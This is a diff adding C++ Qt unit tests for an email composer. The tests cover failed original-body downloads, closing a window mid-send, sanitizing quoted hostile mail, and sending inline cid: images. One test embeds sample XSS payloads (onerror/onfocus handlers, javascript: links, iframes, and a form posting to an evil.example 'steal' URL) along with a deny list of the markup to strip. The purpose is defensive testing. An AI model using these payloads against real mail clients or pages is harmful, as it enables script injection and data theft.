@@ -21,6 +21,7 @@
 #include "accounts/SignatureList.h"
 #include "app/logic/ScriptedHandover.h"
 #include "composer/ComposerController.h"
+#include "composer/QuoteImages.h"
 #include "composer/view/ComposerWindow.h"
 #include "composer/view/PlainBodyEditor.h"
 #include "model/AddressModel.h"
@@ -940,6 +941,62 @@ TEST(ComposerController, AReplyQuotesTheAnsweredBodyOnceItIsDownloaded) {
   }
 }
 
+// A download that ends without the body (it failed, or found nothing to store) leaves no quote
+// to wait for: the composer says the original could not be downloaded, and Send asks before the
+// message goes without it (Cancel keeps it, "Send Without It" sends it).
+TEST(ComposerController, AReplyWhoseBodyNeverCameSaysSoAndSendAsksFirst) {
+  for (const int answer : {1, 0}) {
+    const LightModelPtr answered = LightModel::init();
+    auto outbox = std::make_shared<FakeOutbox>();
+    FakeHeader header;
+    FakeEditor editor;
+    editor.inParts = true;
+    QList<AlertSpec> asked;
+    QList<int> answers{0};  // the notice's OK
+    std::function<void(Error)> download;
+    ComposerController::Ports p;
+    p.outbox = outbox;
+    p.world = [] { return worldWith(true); };
+    p.autosaveInterval = std::chrono::hours(1);
+    p.bodyWait = std::chrono::hours(1);
+    p.ask = [&](const AlertSpec& a, std::function<void(int)> done) {
+      asked << a;
+      done(answers.isEmpty() ? 1 : answers.takeFirst());
+    };
+    p.fetchBody = [&](const LightModelPtr&, std::function<void(Error)> done) {
+      download = std::move(done);
+      return true;
+    };
+    const auto c = std::make_shared<ComposerController>(std::move(p));
+    c->attach(&header, &editor);
+    c->load(ct::kReply, answered, {});
+    ASSERT_TRUE(QTest::qWaitFor([&] { return bool(download) && c->initialized(); }, int(testing::kWaitBound.count())));
+    EXPECT_FALSE(c->originalMissing());
+    std::thread([done = download] { done(Error(kSkylarkErrorDomain, 1, QStringLiteral("The server stopped answering"))); }).join();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return c->contentComplete(); }, int(testing::kWaitBound.count())));
+    EXPECT_TRUE(c->originalMissing());
+    ASSERT_EQ(asked.size(), 1);
+    EXPECT_EQ(asked[0].messageText, QStringLiteral("The original message could not be downloaded"));
+
+    editor.type(QStringLiteral("Fine."));
+    header.now.to = QStringLiteral("ann@example.org");
+    header.now.subject = QStringLiteral("Re: Lunch");
+    answers = {answer};
+    c->sendMail(false);
+    ASSERT_EQ(asked.size(), 2);
+    EXPECT_EQ(asked[1].messageText, QStringLiteral("The original message could not be downloaded"));
+    EXPECT_EQ(asked[1].buttons.value(0), QStringLiteral("Send Without It"));
+    if (answer == 1) {
+      for (int i = 0; i < 20; ++i) QCoreApplication::processEvents();
+      EXPECT_TRUE(outbox->sent.isEmpty()) << "Cancel sent the message";
+      c->discard();
+      continue;
+    }
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !outbox->sent.isEmpty(); }, int(testing::kWaitBound.count())));
+    EXPECT_TRUE(outbox->sent.first().first.text.contains(QStringLiteral("Fine."))) << outbox->sent.first().first.text.toStdString();
+  }
+}
+
 // A quote's remote images are decided on the main thread by the sender the preparation read off
 // it: the decision itself never reads the answered message's details there.
 TEST(ComposerController, AQuotesRemoteImagesAreDecidedByTheSenderReadOffTheMainThread) {
@@ -1141,6 +1198,134 @@ TEST(ComposerController, AMessageAboveTheServersSizeIsStoppedAtTheChecks) {
     if (k.limit && (k.answers.isEmpty() || k.answers.first() == 0)) {
       EXPECT_FALSE(identities.isEmpty()) << k.what << ": the limit was read";
     }
+  }
+}
+
+// Once Send is pressed the message reaches the outbox whether or not its window is closed
+// meanwhile: a close asked for while the checks wait (here, for the file queue measuring the
+// forward's file) goes ahead once the message is handed over, never before and never in its stead.
+TEST(ComposerController, AWindowClosedWhileItsSendIsHandedOverClosesOnceTheMessageIsInTheOutbox) {
+  QTemporaryDir data, elsewhere;
+  ASSERT_TRUE(data.isValid() && elsewhere.isValid());
+  const QString source = elsewhere.filePath(QStringLiteral("plan.txt"));
+  QFile file(source);
+  ASSERT_TRUE(file.open(QIODevice::WriteOnly) && file.write("the plan") > 0);
+  file.close();
+  const LightModelPtr m = answeredMessage();
+  auto attached = std::make_shared<AttachmentModel>();
+  attached->setInternalx(0);
+  attached->setFileName(QStringLiteral("plan.txt"));
+  attached->setPath(source);
+  m->extReal()->attachments.set(QList<AttachmentPtr>{attached});
+  m->extReal()->fullLoaded = true;
+  m->setIsLocal(false);
+  const auto files = SerialQueue::create(QStringLiteral("held composer files"));
+  std::promise<void> gate;
+  std::shared_future<void> open = gate.get_future().share();
+  files->async([open] { open.wait(); });
+  Composer f(ct::kForward, m, true, [&](ComposerController::Ports& p) {
+    p.files = files;
+    p.dataFolder = data.path();
+  });
+  f.header.now.to = QStringLiteral("ann@example.org");
+  f.c->sendMail(false);
+  std::optional<bool> closing;
+  f.c->requestClose([&](bool close) { closing = close; });
+  for (int i = 0; i < 20; ++i) QCoreApplication::processEvents();
+  EXPECT_FALSE(closing.has_value()) << "the close waits for the hand-over";
+  EXPECT_FALSE(f.c->closed());
+  gate.set_value();
+  ASSERT_TRUE(QTest::qWaitFor([&] { return closing.has_value(); }, int(testing::kWaitBound.count())));
+  EXPECT_TRUE(*closing);
+  ASSERT_EQ(f.outbox->sent.size(), 1) << "the message went, once";
+  EXPECT_EQ(f.outbox->spooled.value(0), QByteArray("the plan"));
+  EXPECT_TRUE(f.asked.isEmpty());
+
+  // A send the checks stop keeps its window, and the user is told.
+  Composer stopped;
+  stopped.header.now.subject = QStringLiteral("Nobody");
+  stopped.c->sendMail(false);
+  std::optional<bool> kept;
+  stopped.c->requestClose([&](bool close) { kept = close; });
+  ASSERT_EQ(stopped.asked.size(), 1);
+  EXPECT_EQ(stopped.asked[0].messageText, QStringLiteral("No recipient"));
+  ASSERT_TRUE(kept.has_value());
+  EXPECT_FALSE(*kept);
+  EXPECT_TRUE(stopped.outbox->sent.isEmpty());
+}
+
+// The body leaves through the paste's allow-list: a quoted hostile mail's handlers, frames,
+// plug-ins, forms, script and data links and our own part addresses with their page token stay
+// behind; the text, remote pictures (as references) and related parts go.
+TEST(ComposerController, AQuotedHostileMailLeavesWithNoneOfItsMarkup) {
+  Composer f(ct::kReply, answeredMessage());
+  f.header.now.to = QStringLiteral("ann@example.org");
+  f.editor.type(QStringLiteral("Answer"));
+  f.editor.html = QStringLiteral(
+      "<div>Answer</div><blockquote type=\"cite\"><p onclick=\"x()\">Quoted words</p>"
+      "<img src=\"x\" onerror=\"alert(1)\"><input autofocus onfocus=\"alert(2)\"><details open ontoggle=\"alert(3)\">d</details>"
+      "<iframe src=\"https://evil.example/f\"></iframe><iframe src=\"data:text/html,<script>x</script>\"></iframe>"
+      "<object data=\"https://evil.example/o\"></object><embed src=\"https://evil.example/e\">"
+      "<form action=\"https://evil.example/steal\"><input name=a></form>"
+      "<a href=\"javascript:alert(4)\">js</a><a href=\"data:text/html,x\">data</a><a href=\"https://ok.example/\" ping=\"https://evil.example/p\">ok</a>"
+      "<link rel=\"stylesheet\" href=\"https://evil.example/s.css\">"
+      "<img src=\"skylark-part://a1/2/3?t=0123456789abcdef0123456789abcdef\" alt=\"part\">"
+      "<img src=\"https://pictures.example/p.png\" alt=\"remote\"></blockquote>");
+  f.c->sendMail(false);
+  ASSERT_TRUE(QTest::qWaitFor([&] { return !f.outbox->sent.isEmpty(); }, int(testing::kWaitBound.count())));
+  const QString html = f.outbox->sent[0].first.html.value_or(QString());
+  for (const char* gone : {"onclick", "onerror", "onfocus", "autofocus", "ontoggle", "<iframe", "<object", "<embed", "<form",
+                           "<input", "javascript:", "data:text/html", "ping=", "<link", "stylesheet", "skylark-part", "?t=",
+                           "0123456789abcdef"})
+    EXPECT_FALSE(html.contains(QLatin1String(gone), Qt::CaseInsensitive)) << gone << " in " << html.toStdString();
+  for (const char* kept : {"Answer", "Quoted words", "<blockquote type=\"cite\">", "<img src=\"https://pictures.example/p.png\" alt=\"remote\">",
+                           "<a href=\"https://ok.example/\">ok</a>"})
+    EXPECT_TRUE(html.contains(QLatin1String(kept))) << kept << " not in " << html.toStdString();
+}
+
+// A reply's and a forward's quote draws the answered message's "cid:" pictures from copies of its
+// parts and sends each as a related part under the Content-ID the quote names; a picture whose
+// part is not here is taken out, its alt text left.
+TEST(ComposerController, AQuotesPicturesGoAsRelatedPartsUnderTheirOwnContentIds) {
+  QTemporaryDir data, store;
+  ASSERT_TRUE(data.isValid() && store.isValid());
+  const QString badge = store.filePath(QStringLiteral("badge.png"));
+  QImage(4, 3, QImage::Format_RGB32).save(badge, "PNG");
+  for (const qint64 type : {ct::kReply, ct::kForward}) {
+    SCOPED_TRACE(type);
+    const LightModelPtr m = answeredMessage();
+    m->extReal()->htmlBody.set(QStringLiteral(
+        "<html><body><p>The badge:</p><p><img src=\"cid:badge.demo@example.org\" alt=\"badge\"></p>"
+        "<p><img src=\"cid:elsewhere@example.org\" alt=\"the lost one\"></p></body></html>"));
+    auto part = std::make_shared<AttachmentModel>();
+    part->setInternalx(1);
+    part->setFileName(QStringLiteral("badge.png"));
+    part->setContentype(QStringLiteral("image/png"));
+    part->setContentId(QStringLiteral("<badge.demo@example.org>"));
+    part->setPath(badge);
+    m->extReal()->attachments.set(QList<AttachmentPtr>{part});
+    m->extReal()->fullLoaded = true;
+    m->setIsLocal(false);
+    Composer f(type, m, true, [&](ComposerController::Ports& p) { p.dataFolder = data.path(); });
+    const QString quote = f.editor.first.quoteHtml;
+    EXPECT_FALSE(quote.contains(QStringLiteral("cid:"))) << quote.toStdString();
+    EXPECT_TRUE(quote.contains(QLatin1String(QuoteImages::kAnyHost))) << quote.toStdString();
+    EXPECT_TRUE(quote.contains(QStringLiteral("the lost one"))) << quote.toStdString();
+    // The editor's final HTML names the copy under its own host.
+    f.editor.html = QStringLiteral("<div>See</div>") + QString(quote).replace(QLatin1String(QuoteImages::kAnyHost), QStringLiteral("skylark-edit://e7/img/"));
+    f.editor.type(QStringLiteral("See"));
+    f.header.now.to = QStringLiteral("ann@example.org");
+    f.c->sendMail(false);
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !f.outbox->sent.isEmpty(); }, int(testing::kWaitBound.count())));
+    const OutgoingMessage& sent = f.outbox->sent[0].first;
+    ASSERT_EQ(sent.files.size(), 1);
+    EXPECT_TRUE(sent.files[0].isInline);
+    EXPECT_EQ(sent.files[0].contentId, QStringLiteral("badge.demo@example.org"));
+    EXPECT_EQ(sent.files[0].contentType, QStringLiteral("image/png"));
+    const QString html = sent.html.value_or(QString());
+    EXPECT_TRUE(html.contains(QStringLiteral("src=\"cid:badge.demo@example.org\""))) << html.toStdString();
+    EXPECT_EQ(html.count(QStringLiteral("cid:")), 1) << html.toStdString();
+    EXPECT_FALSE(html.contains(QStringLiteral("skylark-edit"))) << html.toStdString();
   }
 }
 
